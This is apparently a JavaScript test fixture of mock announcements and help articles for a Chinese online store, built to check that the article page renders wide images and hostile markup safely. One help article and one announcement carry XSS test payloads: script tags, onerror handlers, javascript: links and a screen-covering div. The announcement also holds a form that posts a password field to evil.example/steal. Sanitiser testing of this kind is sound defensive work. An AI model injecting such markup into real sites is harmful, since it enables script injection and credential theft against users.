// The content store's announcements, help articles and fixed information pages. One article carries a picture
// wider than any phone and one a hostile body, so the article page shows both safely.

const WIDE_PICTURE = '/static/img/index/banner-1.png';

export const fixedArticles = {
  1: { title: '用户协议', neirong: '<h3>用户协议</h3><p>欢迎使用本商城。注册即表示您同意遵守本协议的全部条款。</p>' },
  2: { title: '关于我们', neirong: `<p>我们是一家专注品质生活的线上商城。</p><p><img src="${WIDE_PICTURE}" width="2400" style="width:2400px"></p>` },
  3: { title: '联系我们', neirong: '<p>客服电话：400-800-1234</p><p>服务时间：每天 9:00 - 21:00</p>' },
  4: { title: '商家入驻协议', neirong: '<p>商家入驻须提供真实有效的资质材料，并遵守平台的经营规范。</p>' },
  6: { title: '申请Velikorn说明', neirong: '<p>志愿者须年满十八周岁，并完成实名认证。</p>' },
  7: { title: '申请商户说明', neirong: '<p>申请商户须消费积分达到要求，并完成实名认证。</p>' },
};

const HOSTILE =
  '<p>常见问题</p><img src="x" onerror="window.__hacked=1"><script>window.__hacked=1</script>' +
  '<a href="javascript:window.__hacked=1">点我</a><div style="position:fixed;top:0;left:0;z-index:9999">盖住</div>';

/** Help articles, newest first: 21, so the list pages once. */
export const helpArticles = Array.from({ length: 21 }, (_, i) => {
  const id = 200 + i;
  const neirong = i === 1 ? HOSTILE : i === 2 ? `<p>如何查看订单？</p><img src="${WIDE_PICTURE}" width="2400">` : `<p>帮助文章 ${i + 1} 的正文。</p>`;
  return { id, title: `帮助文章 ${i + 1}`, created_at: `2026-12-${String(28 - (i % 20)).padStart(2, '0')} 10:00:00`, neirong };
});

const day = (n) => `2026-12-${String(n).padStart(2, '0')} 10:${String(n * 2).padStart(2, '0')}:00`;

/** Announcement ids start at 101, clear of the fixed information pages (1 to 7). */
const plain = (n) => ({
  id: 100 + n,
  title: `平台公告第${n}期：本周上新与配送安排`,
  created_at: day(n),
  neirong: `<p>亲爱的会员，第${n}期公告：本周新品陆续上架，订单在付款后48小时内发货。</p><p>感谢您的支持！</p>`,
});

const special = {
  // A picture far wider than any phone screen, with its own width and style.
  24: {
    title: '年终大促活动说明',
    neirong:
      '<h3>年终大促</h3><p>活动期间全场满99元包邮，部分商品低至五折。</p>' +
      `<img src="${WIDE_PICTURE}" width="1600" style="width:1600px" alt="活动海报">` +
      '<p>活动时间：12月20日至12月31日。</p>',
  },
  // Markup a sanitiser must take apart: script, event attributes, a javascript: link, a form
  // and a style meant to cover the screen.
  23: {
    title: '关于防范诈骗的提醒',
    neirong:
      '<p>请勿向任何人透露验证码。</p><script>window.__hacked = true</script>' +
      '<img src="x" onerror="window.__hacked = true">' +
      '<a href="javascript:window.__hacked = true">点此领取红包</a>' +
      '<div style="position:fixed;inset:0;z-index:99999;background:red">覆盖</div>' +
      '<form action="https://evil.example/steal"><input name="pwd"></form>' +
      '<p>官方客服不会索要您的密码。</p>',
  },
};

/** 25 announcements, the latest first. */
export const announcements = Array.from({ length: 25 }, (_, i) => {
  const n = 25 - i;
  return { ...plain(n), ...special[n] };
});
